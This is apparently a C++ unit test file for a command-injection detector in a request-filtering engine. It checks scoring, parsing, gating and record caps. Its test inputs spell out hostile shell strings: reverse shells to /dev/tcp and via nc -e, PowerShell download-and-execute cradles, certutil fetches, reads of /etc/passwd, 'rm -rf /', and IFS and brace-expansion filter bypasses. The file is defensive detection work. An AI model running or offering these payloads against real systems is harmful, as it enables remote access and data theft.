#include "internal/engine/cmd/cmd.h"

#include <gtest/gtest.h>

#include <chrono>
#include <tree_sitter/api.h>

#include <cstring>

#include <string>
#include <thread>
#include <vector>

#include "internal/base/text.h"
#include "internal/engine/cmd/bash_tree.h"
#include "internal/engine/cmd/cmd_internal.h"

extern "C" const TSLanguage* tree_sitter_bash();

namespace quarn::engine {
namespace {

CMDSemanticResult analyze(std::string_view in, std::string_view method = "", const CMDSemanticPolicy* p = nullptr) {
  return AnalyzeCMDSemantic(in, method, "", "", p);
}

const SemanticEvidence* find(const CMDSemanticResult& r, std::string_view signal) {
  for (const auto& e : r.Evidence) {
    if (e.Signal == signal) return &e;
  }
  return nullptr;
}

std::vector<std::string> signals(const CMDSemanticResult& r) {
  std::vector<std::string> out;
  for (const auto& e : r.Evidence) out.push_back(e.Signal);
  return out;
}

void expectEarly(const CMDSemanticResult& r, std::string_view raw, std::string_view normalized) {
  EXPECT_EQ(r.Raw, raw);
  EXPECT_EQ(r.Normalized, normalized);
  EXPECT_TRUE(r.Evidence.empty());
  EXPECT_EQ(r.Score, 0);
  EXPECT_EQ(r.Severity, "low");
  EXPECT_FALSE(r.SoftHit);
  EXPECT_FALSE(r.BlockHit);
  EXPECT_EQ(r.TopSignal, "");
  EXPECT_EQ(r.BlockThreshold, 0);
  EXPECT_EQ(r.SoftThreshold, 0);
}

TEST(CMDTables, BuildCleanly) {
  EXPECT_TRUE(InitCMDTables().ok()) << InitCMDTables().message();
  EXPECT_EQ(cmd::cmdTables().dangerous.size(), 93u);
  EXPECT_EQ(cmd::cmdTables().fallback.size(), 36u);
}

TEST(CMDGate, SizeLimitAndPreFilter) {
  std::string atLimit(65536, 'a');
  atLimit[10] = ';';
  std::string over = atLimit + "a";
  expectEarly(analyze(over), over, "");
  // 65,536 bytes go on past the limit: a gate character lets them be judged.
  auto r = analyze(atLimit);
  EXPECT_EQ(r.Normalized.size(), atLimit.size());
  EXPECT_EQ(r.BlockThreshold, 3.0);

  // No metacharacter and no gate word: never parsed.
  expectEarly(analyze("cat /etc/passwd"), "cat /etc/passwd", "");
  expectEarly(analyze("PowerShell -nop"), "PowerShell -nop", "");  // the gate is case-sensitive
  auto ps = analyze("powershell -nop");
  EXPECT_EQ(ps.TopSignal, "powershell");
  ASSERT_NE(find(ps, "powershell"), nullptr);

  // White space alone passes the gate through its line feed, then is blank.
  expectEarly(analyze(" \n "), " \n ", "");
  std::string req = "GET /index.html HTTP/1.1\r\nHost: example.com\r\n\r\n";
  expectEarly(analyze(req), req, "GET /index.html HTTP/1.1\r\nHost: example.com");
}

// The quick answer, where it gives one, is the gate's: every metacharacter
// alone, every tool name of the gate, near misses and plain texts.
TEST(CMDGate, QuickAnswerIsTheGates) {
  std::vector<std::string> texts = {"",        "plain words", "cmd /c dir", "cmd.exe /k", "cmdx /c",  "xpwsh",
                                    "pwsh -c", "IEX(x)",      "iex",        "base64 -d", "base64x",  "mshta.exe",
                                    "CertUtil", "certutil -f", "bitsadmin", "wscript a", "cscript b", "regsvr32",
                                    "a\xff" "b", "sort=price_asc", "blue running shoes"};
  for (char c : std::string_view("$`';|&()\\<>\n\r")) texts.push_back(std::string("a") + c + "b");
  for (int c = 0x20; c < 0x7f; ++c) texts.push_back(std::string(1, static_cast<char>(c)));
  size_t answered = 0;
  for (const std::string& t : texts) {
    // The scan matches the gate in two parts: its metacharacters and its tool names.
    EXPECT_EQ(cmd::cmdTables().gate.Match(t), cmd::cmdGateByteIn(t) || cmd::cmdTables().gateTools.Match(t)) << t;
    const std::optional<bool> quick = cmd::cmdGateQuick(t);
    if (!quick) continue;
    ++answered;
    EXPECT_EQ(*quick, cmd::cmdTables().gate.Match(t)) << t;
  }
  EXPECT_GT(answered, texts.size() / 2);
  EXPECT_FALSE(cmd::cmdGateQuick("cmd /c dir").has_value());
  EXPECT_EQ(cmd::cmdGateQuick("a|b"), std::optional<bool>(true));
  EXPECT_EQ(cmd::cmdGateQuick("blue running shoes"), std::optional<bool>(false));
}

TEST(CMDWalk, ChainedCommand) {
  auto r = analyze("foo; cat /etc/passwd");
  ASSERT_EQ(signals(r), (std::vector<std::string>{"dangerous_cmd", "chained"}));
  EXPECT_NEAR(r.Score, 4.155, 1e-9);
  EXPECT_TRUE(r.BlockHit);
  EXPECT_TRUE(r.SoftHit);
  EXPECT_EQ(r.Severity, "critical");
  EXPECT_EQ(cmdSignalToMatchDetail(r.TopSignal), "cmd_dangerous_cmd");
  EXPECT_EQ(r.Evidence[0].Location, "payload");
  EXPECT_EQ(r.Evidence[0].Context, "foo; cat /etc/passwd");
}

TEST(CMDWalk, ReverseShellThroughRedirection) {
  auto r = analyze("bash -i >& /dev/tcp/10.0.0.1/4444 0>&1");
  EXPECT_EQ(r.TopSignal, "reverse_shell");
  EXPECT_NE(find(r, "dangerous_cmd"), nullptr);  // the target is in the redirection, not the words
  EXPECT_NE(find(r, "sensitive_redirect"), nullptr);
}

TEST(CMDWalk, WalkRecordWinsTieWithTable) {
  auto r = analyze("x; nc -e /bin/sh 10.0.0.1 4444");
  ASSERT_EQ(r.TopSignal, "reverse_shell");
  EXPECT_DOUBLE_EQ(r.Evidence[0].Confidence, 0.98);
  EXPECT_DOUBLE_EQ(r.Evidence[0].Weight, 4.0);
  // Starting with ";" the text does not parse: only row 2 (0.97, 3.8) judges it.
  auto t = analyze("; nc -e /bin/sh 10.0.0.1 4444");
  ASSERT_EQ(t.TopSignal, "reverse_shell");
  EXPECT_DOUBLE_EQ(t.Evidence[0].Confidence, 0.97);
  EXPECT_EQ(find(t, "dangerous_cmd"), nullptr);
}

TEST(CMDWalk, SimpleCommandSignals) {
  struct Case {
    const char* in;
    const char* signal;  // expected from the walk; "" = no simple-command signal
  } cases[] = {
      {"x; eval foo", "encoded_exec"},
      {"x; base64 -d payload", "encoded_exec"},
      {"x; base64 payload", "dangerous_cmd"},
      {"x; /usr/bin/CURL http://a", "dangerous_cmd"},   // path and case of the command word
      {"x; 'bash' -c id", ""},                          // a quoted command word has no name
      {"x; mkfifo p", "reverse_shell"},
      {"x; python3 -c 'import socket; s.connect()'", "reverse_shell"},
      {"x; php -r \"exec('id');\"", "reverse_shell"},
      {"x; export A=1", "dangerous_cmd"},
      {"x; ls -la", ""},
  };
  for (const Case& c : cases) {
    cmd::ShellTree tree;
    ASSERT_TRUE(tree.Parse(c.in)) << c.in;
    auto r = analyze(c.in);
    bool any = find(r, "encoded_exec") || find(r, "dangerous_cmd") || find(r, "reverse_shell");
    if (*c.signal == 0) {
      EXPECT_FALSE(find(r, "encoded_exec") || find(r, "dangerous_cmd")) << c.in;
    } else {
      EXPECT_TRUE(any) << c.in;
      EXPECT_NE(find(r, c.signal), nullptr) << c.in;
    }
  }
}

TEST(CMDWalk, StructuralSignals) {
  struct Case {
    const char* in;
    const char* signal;
    bool present;
  } cases[] = {
      {"echo $(id)", "subst", true},
      {"echo `whoami`", "subst", true},
      {"echo $(echo hi)", "subst", false},
      {"(cat /etc/hosts)", "subshell", true},
      {"(echo hi)", "subshell", false},
      {"diff <(cat a) b", "proc_subst", true},
      {"ls | sh", "pipeline", true},
      {"ls && id", "pipeline", true},
      {"ls || id", "pipeline", true},
      {"ls |& sh", "pipeline", false},
      {"ls | grep x", "pipeline", false},
      {"echo x > /tmp/a", "sensitive_redirect", true},
      {"echo x >> ~/.ssh/authorized_keys", "sensitive_redirect", true},
      {"echo x > out.txt", "sensitive_redirect", false},
  };
  for (const Case& c : cases) {
    auto r = analyze(c.in);
    EXPECT_EQ(find(r, c.signal) != nullptr, c.present) << c.in;
  }
}

TEST(CMDWalk, RejectedTextsUseTheTableOnly) {
  // An unbalanced apostrophe in prose: passes the gate, fails the parse,
  // matches no row.
  auto r = analyze("I don't know");
  EXPECT_TRUE(r.Evidence.empty());
  EXPECT_EQ(r.Severity, "low");
  EXPECT_EQ(r.Score, 0);
  EXPECT_EQ(r.BlockThreshold, 3.0);
  EXPECT_EQ(r.SoftThreshold, 1.5);
  EXPECT_EQ(r.Normalized, "I don't know");

  cmd::ShellTree tree;
  EXPECT_FALSE(tree.Parse("echo 'abc"));
  EXPECT_FALSE(tree.Parse("# only a comment"));
  EXPECT_FALSE(tree.Parse("echo ${"));
  // Unclosed quote before a dangerous command: no walk signal, the table still fires.
  auto u = analyze("'; cat /etc/passwd");
  EXPECT_EQ(find(u, "dangerous_cmd"), nullptr);
  EXPECT_NE(find(u, "chained"), nullptr);
}

// The adapter stops the grammar at its first syntax error. Whatever it
// accepts or rejects must agree with a full, unhurried parse of the same text.
TEST(CMDWalk, EarlyStopAgreesWithFullParse) {
  TSParser* plain = ts_parser_new();
  ASSERT_TRUE(ts_parser_set_language(plain, tree_sitter_bash()));
  std::string longProse;
  while (longProse.size() < 60000) longProse += "Dear team, the report draft 2 is ready; see the notes & figures below.\n";
  std::vector<std::string> texts = {
      "echo 'abc", "a (b", "x; (cat a) | sh", "if true; then id; fi", "if true; then id;", "case $x in a) id;; esac",
      "cat <<EOF\nhi\nEOF\n", "cat <<EOF\nhi", "echo ${x:-$(id)}", "echo $((1+", "f() { id; }", "a && || b",
      "echo \"$(id)\" `uname` <(ls)", "((", "))", "x=1 y=2", "# c\nid", "I don't know", longProse,
      longProse + "(", "(" + longProse, longProse + "'"};
  for (const std::string& t : texts) {
    auto started = std::chrono::steady_clock::now();
    TSTree* tree = ts_parser_parse_string(plain, nullptr, t.data(), static_cast<uint32_t>(t.size()));
    // On a loaded machine (sanitizers, parallel tests) a long text can take
    // longer than the adapter's time budget, which rejects it by design: only
    // parses well inside the budget are compared.
    bool inBudget = std::chrono::steady_clock::now() - started < std::chrono::milliseconds(100);
    TSNode root = ts_tree_root_node(tree);
    bool statement = false;
    for (uint32_t i = 0; i < ts_node_named_child_count(root); ++i) {
      statement = statement || std::strcmp(ts_node_type(ts_node_named_child(root, i)), "comment") != 0;
    }
    bool want = !ts_node_has_error(root) && statement;
    ts_tree_delete(tree);
    cmd::ShellTree st;
    started = std::chrono::steady_clock::now();
    bool got = st.Parse(t);
    // The adapter's own parse may be slowed past its budget the same way,
    // and then rejects by design.
    inBudget = inBudget && std::chrono::steady_clock::now() - started < std::chrono::milliseconds(200);
    if (inBudget || got) {
      EXPECT_EQ(got, want) << t.substr(0, 60);
    }
  }
  ts_parser_delete(plain);
}

TEST(CMDWalk, ParseAcrossASecondBoundaryIsKept) {
  // A valid text whose parse starts just before the monotonic clock turns a
  // whole second must be kept: a deadline computed without carrying the
  // nanoseconds fires at that turn, long before the budget is spent.
  std::string longProse;
  while (longProse.size() < 60000) longProse += "Dear team, the report draft 2 is ready; see the notes & figures below.\n";
  using namespace std::chrono_literals;
  for (int round = 0; round < 2; ++round) {
    for (;;) {
      auto intoSecond = std::chrono::steady_clock::now().time_since_epoch() % 1s;
      if (intoSecond >= 998ms) break;
      if (intoSecond < 990ms) std::this_thread::sleep_for(990ms - intoSecond);
    }
    cmd::ShellTree st;
    auto started = std::chrono::steady_clock::now();
    bool got = st.Parse(longProse);
    auto took = std::chrono::steady_clock::now() - started;
    // Over the budget the parse is abandoned by design.
    if (took < 200ms) {
      EXPECT_TRUE(got) << std::chrono::duration_cast<std::chrono::microseconds>(took).count() << " us";
    }
  }
}

TEST(CMDWalk, RecordCap) {
  // Twenty dangerous commands give twenty findings; the walk keeps 16, and
  // collapsing leaves one "dangerous_cmd".
  std::string in;
  for (int i = 0; i < 20; ++i) in += "id;";
  cmd::ShellTree tree;
  ASSERT_TRUE(tree.Parse(in));
  auto r = analyze(in);
  ASSERT_NE(find(r, "dangerous_cmd"), nullptr);

  // With 16 plain dangerous commands first, a later reverse shell is never examined.
  std::string capped;
  for (int i = 0; i < 16; ++i) capped += "id;";
  capped += "mkfifo p";
  auto c = analyze(capped);
  EXPECT_EQ(find(c, "reverse_shell"), nullptr);
  // One fewer leaves room for it.
  std::string room;
  for (int i = 0; i < 15; ++i) room += "id;";
  room += "mkfifo p";
  EXPECT_NE(find(analyze(room), "reverse_shell"), nullptr);
}

TEST(CMDTable, Rows) {
  struct Case {
    const char* in;
    const char* signal;
  } cases[] = {
      {"echo aGVsbG8gd29ybGQgZnJvbSBiYXNlNjQ= | base64 -d", "encoded_exec"},
      {"base64 -d <<< aGVsbG8=", "encoded_exec"},
      {"powershell -EncodedCommand SQBFAFgA", "powershell_encoded"},
      {"IEX (New-Object Net.WebClient).DownloadString('http://x')", "powershell_iex"},
      {"cat${IFS}/etc/passwd", "ifs_bypass"},
      {"a=`curl http://x`", "backtick"},
      {"cmd.exe /c whoami", "windows"},
      {"certutil -urlcache -f http://x a.exe", "windows"},
      {"cat$@ /etc/passwd", "arg_separator_bypass"},
      {"$'\\x63\\x61\\x74' /etc/passwd", "ansi_c_escape"},
      {"x; {a,b}", "brace_expansion"},
      {"x; {cat,/etc/passwd}", "brace_expansion_cmd"},
      {"a=1&b=%0acat /etc/passwd", "newline_injection"},
      {"x;\nid", "newline_injection"},
  };
  for (const Case& c : cases) {
    auto r = analyze(c.in);
    EXPECT_NE(find(r, c.signal), nullptr) << c.in;
  }
  // Braces and percent-escapes are no gate characters: alone they are never judged.
  EXPECT_TRUE(analyze("{cat,/etc/passwd}").Evidence.empty());
  EXPECT_TRUE(analyze("a%0acat /etc/passwd").Evidence.empty());
  // "-enc" must be followed by "c": the short PowerShell switch is not a row.
  EXPECT_EQ(find(analyze("powershell -enc SQBFAFgA"), "powershell_encoded"), nullptr);
}

TEST(CMDTable, SixteenRecordCap) {
  // Fifteen rows up to row 19 match, row 20 is the sixteenth record, and the
  // table stops there: the newline row (36) is never tried.
  const std::string many =
      "bash -i >& /dev/tcp/h/1 ; nc -e /bin/sh ; python -c socket.connect ; perl -e socket ; "
      "php -r fsockopen ; mkfifo /tmp/f ; socat x exec:a tcp:b ; base64 -d <<< x ; powershell x ; pwsh x ; "
      "IEX( Invoke-Expression Invoke-WebRequest DownloadString( Start-Process ${IFS} $IFS\nid";
  auto r = analyze(many);
  EXPECT_FALSE(find(r, "newline_injection"));
  EXPECT_TRUE(find(r, "ifs_bypass"));
  EXPECT_TRUE(find(r, "powershell_iex"));
  // The same tail on its own is found.
  EXPECT_TRUE(find(analyze("x ${IFS} $IFS\nid"), "newline_injection"));
}

// The whole request joins URI and body with a line feed of its own; that
// line feed is no line break for the newline row. Nothing else changes: the
// walk and every other row read the joined text as it is.
TEST(CMDJoined, TheJoiningLineFeedIsNoLineBreakForTheNewlineRow) {
  struct Case {
    std::string text;  // URI, the joining line feed, body
    size_t joinAt;
    bool newline;      // "newline_injection" among the evidence
  } cases[] = {
      // A body starting with a command word is no second command line.
      {"/api/submit\ncurl the ball", 11, false},
      {"/api/submit\nid", 11, false},
      // The joining line feed as the end of a CR LF: the URI's carriage
      // return alone is no line break of the row.
      {"/a?x=\r\nid", 6, false},
      // Leading blanks are trimmed; the offset follows the text.
      {"  /api/submit\ncurl the ball", 13, false},
      // A line break inside the body still counts, and so does one the URI
      // itself ends with, or an escaped one that stayed in the URI.
      {"/api/submit\nx;\nid", 11, true},
      {"/a?x=\n\nid", 6, true},
      {"/a?x=%zz%0a\nid", 11, true},
      // A second match after the joining one still counts.
      {"/api/submit\ncurl x\nwhoami", 11, true},
      // No joining line feed at that offset, or none at all: the text as it is.
      {"/api/submit\ncurl the ball", 3, true},
      {"/api/submit\ncurl the ball", cmd::kNoJoinAt, true},
  };
  for (const Case& c : cases) {
    SCOPED_TRACE(c.text);
    CMDSemanticResult joined = cmd::analyzeCMDSemanticJoined(c.text, "", "", "", nullptr, c.joinAt);
    CMDSemanticResult plain = analyze(c.text);
    EXPECT_EQ(find(joined, "newline_injection") != nullptr, c.newline);
    // Read as one text the line feed is a line break.
    EXPECT_NE(find(plain, "newline_injection"), nullptr);
    // Every other record is the plain text's.
    std::vector<std::string> want;
    for (const std::string& s : signals(plain))
      if (c.newline || s != "newline_injection") want.push_back(s);
    EXPECT_EQ(signals(joined), want);
    EXPECT_EQ(joined.Raw, plain.Raw);
    EXPECT_EQ(joined.Normalized, plain.Normalized);
  }
}

TEST(CMDTable, CodeFenceSuppressesBacktick) {
  auto r = analyze("```\nx\n``` and `curl http://x`");
  EXPECT_EQ(find(r, "backtick"), nullptr);
  EXPECT_NE(find(analyze("x `curl http://x`"), "backtick"), nullptr);
}

TEST(CMDScoring, PolicyAndMethod) {
  // The built-in POST multiplier 1.15 scales the score.
  auto get = analyze("foo; cat /etc/passwd", "GET");
  auto post = analyze("foo; cat /etc/passwd", " post ");
  EXPECT_NEAR(post.Score, get.Score * 1.15, 1e-9);
  // A rule-map policy without multipliers leaves 1.0.
  CMDSemanticPolicy p;
  p.BlockThreshold = 5;
  auto r = AnalyzeCMDSemantic("foo; cat /etc/passwd", "POST", "", "query:q", &p);
  EXPECT_NEAR(r.Score, 4.155, 1e-9);
  EXPECT_FALSE(r.BlockHit);
  EXPECT_TRUE(r.SoftHit);
  EXPECT_EQ(r.BlockThreshold, 5);
  EXPECT_EQ(r.SoftThreshold, 1.5);
  EXPECT_EQ(r.Evidence[0].Location, "query:q");
}

TEST(CMDMatchDetail, Prefix) {
  EXPECT_EQ(cmdSignalToMatchDetail("Reverse_Shell "), "cmd_reverse_shell");
  EXPECT_EQ(cmdSignalToMatchDetail(""), "");
}

TEST(CMDConcurrency, ThreadsAgree) {
  const std::string in = "x; nc -e /bin/sh 1.2.3.4 9 | bash $(id)";
  auto want = analyze(in);
  std::vector<std::thread> ts;
  std::vector<double> scores(8);
  for (int i = 0; i < 8; ++i) {
    ts.emplace_back([&, i] {
      for (int k = 0; k < 50; ++k) scores[i] = analyze(in).Score;
    });
  }
  for (auto& t : ts) t.join();
  for (double s : scores) EXPECT_EQ(s, want.Score);
}

TEST(CMDHostile, DeepNestingAndBadBytes) {
  std::string deep;
  for (int i = 0; i < 20000; ++i) deep += "$(";
  deep += "id";
  for (int i = 0; i < 20000; ++i) deep += ")";
  auto r = analyze(deep);  // must neither crash nor take long
  EXPECT_EQ(r.Raw, deep);
  std::string parens(60000, '(');
  analyze(parens);
  std::string bad = "x; cat \xff\xfe\x00 /etc/passwd";
  bad += std::string("\0; id", 5);
  analyze(bad);
}

}  // namespace
}  // namespace quarn::engine

namespace quarn::engine {
namespace {

// Skipping the parse must never change a verdict: wherever the pre-check
// says "no walk evidence possible", a full parse and walk must agree.
TEST(CMDPreCheck, SkipsOnlyTextsWithoutWalkEvidence) {
  const auto& t = cmd::cmdTables();
  const char* texts[] = {
      "gift wrap (please)",          "{\"qty\": 1, \"note\": \"x\"}\n{\"a\": 2}",  "see you (at noon)",
      "rm -rf /",                    "x; /usr/bin/CAT /etc/passwd",              "a && ./wget.x",
      "$(id)",                       "`whoami`",                                 "echo hi > /tmp/x",
      "ca\\t file; ls",              "\"cat\" /etc/passwd",                      "c'a't x",
      "go build (ok)",               "Id; x",                                    "sh-4.2$ (prompt)",
      "nc.traditional -e /bin/sh",   "(bash)",                                   "a|tee b",
      "category (books)",            "export A=1; B",                            "\xE2\x84\xAAsh -i (x)",
      "{\"sku\":\"SKU-1000\",\"qty\":1,\"note\":\"gift wrap please\"}",        "catalog cats WGET",
      "a-very-long-word-of-name-bytes-that-runs-well-past-sixty-four-of-them-x curl", "x=1&curl",
  };
  for (const char* text : texts) {
    std::string_view trimmed = base::TrimSpace(text);
    std::vector<SemanticEvidence> walked;
    cmd::collectShellWalkEvidence(t, trimmed, "payload", walked);
    if (!cmd::mayHoldShellEvidence(t, trimmed)) {
      EXPECT_TRUE(walked.empty()) << text;
    }
  }
  // A dangerous name right before "=" is an assignment, never a command
  // name, wherever it stands; the full walk confirms it for every name.
  const char* shapes[] = {"%s=1",        "a&%s=1&b=2", "x; %s=1 y", "./%s=1 a",     "a | %s=1",   "$(%s=1)",
                          "`%s=x`",      "(%s=1)",     "%s=(a b)",  "%s==1",        "%s= a",      "a %s=1",
                          "x/%s=1 (a)",  "%s=1 && b",  "{ %s=1; }", "if %s=1; then a; fi", "%s=$(a)", "%s=1\n"};
  // The walk's answer on ASCII text, by the plain definition: a redirection
  // sign, or a word of name bytes that lower-cases to a dangerous name and
  // is not assigned to.
  auto reference = [&](std::string_view s) {
    if (s.find_first_of("<>") != std::string_view::npos) return true;
    const std::string lower = base::ToLower(s);
    auto nameByte = [](char c) {
      return (c >= 'a' && c <= 'z') || (c >= '0' && c <= '9') || c == '_' || c == '.' || c == '-';
    };
    for (size_t i = 0; i < lower.size();) {
      size_t j = i;
      while (j < lower.size() && nameByte(lower[j])) ++j;
      if (j == i) {
        ++i;
        continue;
      }
      const std::string w = lower.substr(i, j - i);
      if (t.dangerous.count(w) != 0 && (j >= lower.size() || lower[j] != '=' || w == "export")) return true;
      i = j;
    }
    return false;
  };
  for (const char* text : texts) {
    if (base::ASCIIPrefixLength(text) == std::strlen(text))
      EXPECT_EQ(cmd::mayHoldShellEvidence(t, text), reference(text)) << text;
  }
  // Generated texts: names, near-names and separators around the 16- and
  // 64-byte blocks of the walk, words running across them, and a stop byte
  // ("<", ">", non-ASCII) at every distance.
  {
    const std::string_view pieces[] = {"cat",  "CAT", "note", "node", "python3", "pythonx", "export", "=",  " ",
                                       "-",    ".",   "_",    "x",    "0",       "&",       "sort=",  "<", ">",
                                       "\xC3\xA9", "longer-name-run-of-bytes"};
    uint64_t seed = 0x9e3779b97f4a7c15u;
    auto next = [&] {
      seed ^= seed << 13;
      seed ^= seed >> 7;
      seed ^= seed << 17;
      return seed;
    };
    for (int k = 0; k < 4000; ++k) {
      std::string text(static_cast<size_t>(next() % 140), 'a');
      for (char& c : text) c = "abz_.-09 ="[next() % 10];
      for (int j = static_cast<int>(next() % 4); j > 0; --j)
        text.insert(static_cast<size_t>(next() % (text.size() + 1)), pieces[next() % std::size(pieces)]);
      if (base::ASCIIPrefixLength(text) == text.size()) {
        ASSERT_EQ(cmd::mayHoldShellEvidence(t, text), reference(text)) << text;
      } else if (text.find_first_of("<>") != std::string::npos) {
        ASSERT_TRUE(cmd::mayHoldShellEvidence(t, text)) << text;
      }
    }
  }
  size_t skipped = 0;
  for (std::string_view name : t.dangerous) {
    for (const char* shape : shapes) {
      std::string text = shape;
      for (size_t at; (at = text.find("%s")) != std::string::npos;) text.replace(at, 2, name);
      for (const std::string& v : {text, base::ToUpper(text)}) {
        std::vector<SemanticEvidence> walked;
        cmd::collectShellWalkEvidence(t, v, "payload", walked);
        EXPECT_EQ(cmd::mayHoldShellEvidence(t, v), reference(v)) << v;
        if (!cmd::mayHoldShellEvidence(t, v)) {
          ++skipped;
          EXPECT_TRUE(walked.empty()) << v << " gives " << walked.front().Signal;
        }
      }
    }
  }
  EXPECT_GT(skipped, 0u);
  // A keyword of the grammar is a command name before "=" too.
  EXPECT_TRUE(cmd::mayHoldShellEvidence(t, "export=1"));
  EXPECT_TRUE(cmd::mayHoldShellEvidence(t, "sort=1; sort"));
  EXPECT_FALSE(cmd::mayHoldShellEvidence(t, "/p?q=shoes&sort=price_asc&page=2"));
  EXPECT_FALSE(cmd::mayHoldShellEvidence(t, "gift wrap (please)"));
  // A name after, or right before, non-ASCII text; a redirection after it.
  EXPECT_TRUE(cmd::mayHoldShellEvidence(t, "caf\xC3\xA9 x; CAT /etc/passwd"));
  EXPECT_TRUE(cmd::mayHoldShellEvidence(t, "x; wget\xC3\xA9"));
  EXPECT_TRUE(cmd::mayHoldShellEvidence(t, "caf\xC3\xA9 > x"));
  EXPECT_FALSE(cmd::mayHoldShellEvidence(t, "caf\xC3\xA9 (shoes, five, note)"));
  EXPECT_TRUE(cmd::mayHoldShellEvidence(t, "x; /usr/bin/CAT /etc/passwd"));
  EXPECT_TRUE(cmd::mayHoldShellEvidence(t, "echo hi > /tmp/x"));
}

}  // namespace
}  // namespace quarn::engine
